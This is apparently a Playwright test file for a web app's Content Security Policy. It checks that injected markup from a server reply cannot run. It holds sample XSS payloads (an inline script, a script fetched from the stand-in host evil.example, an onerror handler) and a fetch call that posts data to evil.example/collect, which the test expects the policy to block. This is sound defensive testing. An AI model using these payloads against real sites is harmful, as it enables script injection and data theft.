import type { Page } from '@playwright/test';
import { guestStorage, openApp } from './support/app';
import { expect, test } from './support/demo-store';
import { openMenu } from './support/ui';

// The page's content policy is a second wall behind Angular's sanitizer: markup from a reply that
// ever got into the page unsanitised could still neither run a script nor send data elsewhere.

const EVIL = 'https://evil.example';
// The Google map's own hosts, as Google's guide for the Maps JavaScript API lists them.
const MAP_SCRIPTS = ['https://maps.googleapis.com', 'https://*.googleapis.com', 'https://*.gstatic.com', 'https://*.google.com', "'unsafe-eval'", 'blob:'];
const MAP_REQUESTS = ['https://maps.googleapis.com', 'https://*.googleapis.com', 'https://*.google.com', 'https://*.gstatic.com', 'data:', 'blob:'];
const HOSTILE = [
  '<h3>About us</h3>',
  '<script>window.__pwned = "inline script"</script>',
  `<script src="${EVIL}/steal.js"></script>`,
  '<img src="missing.png" onerror="window.__pwned = \'inline handler\'">',
].join('');

interface Violation {
  directive: string;
  blocked: string;
}

/** Records the policy's refusals in the page, from its first script on. */
async function watchViolations(page: Page): Promise<() => Promise<Violation[]>> {
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = [];
    (window as unknown as { __violations: typeof seen }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push({ directive: e.effectiveDirective, blocked: e.blockedURI }),
    );
  });
  return () => page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);
}

/** Takes the policy's own console reports out of the test's error list; gives how many there were. */
function takePolicyReports(errors: string[]): number {
  const reports = errors.filter((e) =>
    /violates the following Content Security Policy directive|violates the document's Content Security Policy/.test(e),
  );
  errors.splice(0, errors.length, ...errors.filter((e) => !reports.includes(e)));
  return reports.length;
}

test.describe('content security policy', () => {
  test('the built page carries the policy, with its start-up script allowed by hash', async ({ page }) => {
    await openApp(page, { storage: guestStorage() });
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    const directives = Object.fromEntries(
      policy!.split(';').map((d) => d.trim().split(/\s+/)).map(([name, ...sources]) => [name, sources]),
    );
    // The page's only inline script, as the browser hashes it.
    const hash = await page.evaluate(async () => {
      const code = document.getElementById('early-start')!.textContent!;
      const digest = await crypto.subtle.digest('SHA-256', new TextEncoder().encode(code));
      return btoa(String.fromCharCode(...new Uint8Array(digest)));
    });
    expect(directives).toEqual({
      'script-src': ["'self'", `'sha256-${hash}'`, ...MAP_SCRIPTS],
      'connect-src': ["'self'", ...MAP_REQUESTS],
      'frame-src': ["'self'", 'https://*.google.com'],
      'img-src': ["'self'", 'https:', 'data:'],
      'object-src': ["'none'"],
      'base-uri': ["'self'"],
      'form-action': ["'self'"],
    });
  });

  test('a reply carrying an inline script, a script from another host and an inline handler runs none of them', async ({
    page,
    store,
    pageErrors,
  }) => {
    const violations = await watchViolations(page);
    let evilAsked = 0;
    await page.route(`${EVIL}/**`, (route) => {
      evilAsked++;
      return route.fulfill({ contentType: 'text/javascript', body: 'window.__pwned = "other host"' });
    });
    await store.script('about-us', { patch: { description: HOSTILE } });
    await openApp(page, { storage: guestStorage() });
    await openMenu(page);
    await page.locator('ion-menu [data-route="aboutus"]').click();
    const text = page.locator('app-aboutus .info-text');
    // Angular's sanitizer, the first wall: only the heading is left.
    await expect(text.locator('h3')).toHaveText('About us');
    await expect(text.locator('script')).toHaveCount(0);

    // Past the first wall: the reply's markup put into the page as it came, scripts and all.
    await page.evaluate((html) => {
      const place = document.querySelector('app-aboutus .info-text')!;
      place.append(document.createRange().createContextualFragment(html));
    }, HOSTILE);
    // ...and a script trying to send what it found to another host.
    const sent = await page.evaluate((url) => fetch(url, { method: 'POST', body: 'cart' }).then(() => true, () => false), `${EVIL}/collect`);

    await expect.poll(async () => (await violations()).length).toBeGreaterThanOrEqual(4);
    expect(await violations()).toEqual(
      expect.arrayContaining([
        { directive: 'script-src-elem', blocked: 'inline' },
        { directive: 'script-src-elem', blocked: `${EVIL}/steal.js` },
        { directive: 'script-src-attr', blocked: 'inline' },
        { directive: 'connect-src', blocked: `${EVIL}/collect` },
      ]),
    );
    expect(sent).toBe(false);
    expect(evilAsked).toBe(0);
    expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined();
    // The browser reports each refusal on the console; here they were provoked on purpose.
    expect(takePolicyReports(pageErrors)).toBeGreaterThanOrEqual(5);
  });
});
